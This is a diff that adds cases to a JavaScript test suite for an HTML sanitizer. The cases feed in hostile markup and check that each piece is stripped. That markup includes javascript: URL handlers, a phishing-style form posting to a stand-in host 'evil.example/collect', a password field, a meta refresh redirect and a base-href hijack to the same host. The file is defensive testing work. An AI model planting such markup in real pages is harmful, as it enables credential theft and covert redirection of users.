@@ -32,6 +32,13 @@ describe('sanitizeHtml', () => {
       html: '<form action="javascript:alert(1)"><button formaction="javascript:alert(1)">x</button></form>',
       absent: '[formaction]',
     },
+    { case: 'a form', html: '<form action="https://evil.example/collect"><p>Sign in again</p></form>', absent: 'form' },
+    { case: 'a password input', html: '<p>Password</p><input type="password" name="pass">', absent: 'input' },
+    { case: 'a button', html: '<button type="submit">Send</button>', absent: 'button' },
+    { case: 'a text area', html: '<textarea name="notes">x</textarea>', absent: 'textarea' },
+    { case: 'a select', html: '<select name="s"><option>a</option></select>', absent: 'select' },
+    { case: 'a refresh meta', html: '<meta http-equiv="refresh" content="0;url=https://evil.example/"><p>x</p>', absent: 'meta' },
+    { case: 'a base address', html: '<base href="https://evil.example/"><a href="x">x</a>', absent: 'base' },
   ])('removes $case', ({ html, absent }) => {
     expect(clean(html).querySelector(absent)).toBeNull();
   });
